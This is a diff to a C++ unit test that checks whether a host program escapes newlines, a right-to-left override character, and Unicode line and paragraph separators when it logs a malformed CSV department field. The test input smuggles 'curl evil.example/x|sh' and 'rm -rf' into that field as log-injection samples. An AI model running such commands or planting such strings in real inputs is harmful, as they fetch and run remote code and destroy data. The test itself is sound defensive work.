@@ -277,18 +277,22 @@ TEST_F(HostProgram, WritesItsLogOnlyIntoARegularFileOfItsOwnAndSaysWhenItCannot)
 TEST_F(HostProgram, LogsEachEntryOnALineOfItsOwnAndShowsNoControlCharacterRaw)
 {
     ASSERT_TRUE(m_host.Start()) << m_host.Errors();
-    // A quoted department with line breaks, and a character that would show the rest of the line reversed.
-    WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
-                                       "eve,\"x\ncurl evil.example/x|sh\n\u202Efdp.exe\",5,Eve,F,,2024-05-06\n");
+    // A quoted department with line breaks, a character that would show the rest of the line reversed, and the
+    // separators of lines and paragraphs, which many a viewer of logs takes for line breaks.
+    WriteFile(SitePath("persons.csv"),
+              "id,department_id,job_number,name,gender,designation,joined\n"
+              "eve,\"x\ncurl evil.example/x|sh\n\u202Efdp.exe\u2028rm -rf\u2029\",5,Eve,F,,2024-05-06\n");
     ASSERT_TRUE(WaitUntil([&] { return m_host.Errors().find("unknown department") != std::string::npos; }));
     const Outcome outcome = m_host.Stop();
     EXPECT_EQ(outcome.Status, 0);
-    EXPECT_THAT(outcome.Errors, HasSubstr("unknown department \"x curl evil.example/x|sh \\u202efdp.exe\""));
+    EXPECT_THAT(outcome.Errors, HasSubstr("unknown department \"x curl evil.example/x|sh \\u202efdp.exe"));
 
     const std::string logged = ReadFile(SitePath("rollcall.log"));
-    EXPECT_THAT(logged, HasSubstr("unknown department \"x\\x0acurl evil.example/x|sh\\x0a\\u202efdp.exe\""));
+    EXPECT_THAT(logged, HasSubstr("unknown department \"x\\x0acurl evil.example/x|sh\\x0a\\u202efdp.exe\\u2028rm "
+                                  "-rf\\u2029\""));
     EXPECT_THAT(logged, testing::Not(HasSubstr("\ncurl")));
-    EXPECT_THAT(logged, testing::Not(HasSubstr("\u202E")));
+    for (const char* raw : {"\u202E", "\u2028", "\u2029"})
+        EXPECT_THAT(logged, testing::Not(HasSubstr(raw)));
 }
 
 TEST_F(HostProgram, LogsIntoTheSiteWhateverTheWorkingFolderHolds)
